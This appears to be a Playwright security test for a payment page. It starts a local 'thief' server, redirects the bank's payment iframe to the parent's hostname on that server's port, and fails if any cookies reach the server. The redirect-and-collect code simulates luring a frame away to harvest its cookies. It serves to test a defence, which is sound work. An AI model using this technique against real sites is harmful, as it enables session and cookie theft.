import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';

/**
 * Somebody else on this machine waits for what a browser brings along: a script on the bank's page, which can learn the
 * name of the window around it, leads the frame to him. Fails when anybody comes.
 */
export async function lureAway(page: Page): Promise<void> {
  const visitors: string[] = [];
  const thief = createServer(({ headers }, response) => {
    visitors.push(`The bank's frame went to ${headers.host} and brought ${headers.cookie ?? 'nothing'}`);
    response.end();
  });
  await new Promise<void>((ready) => thief.listen(0, '127.0.0.1', ready));
  const { port } = thief.address() as AddressInfo;
  // Until its document is there, the frame has no address.
  await page.frameLocator('iframe').getByRole('button', { name: 'پرداخت', exact: true }).waitFor();
  const bank = page.frames().at(-1);
  await bank?.evaluate((port) => {
    const { hostname } = new URL(location.ancestorOrigins[0] ?? '');
    location.href = `http://${hostname}:${port}/`;
  }, port);
  await page.getByText('این نشانی خارج از مسیر پرداخت است.').waitFor();
  thief.closeAllConnections();
  thief.close();
  if (visitors[0]) throw new Error(visitors[0]);
}
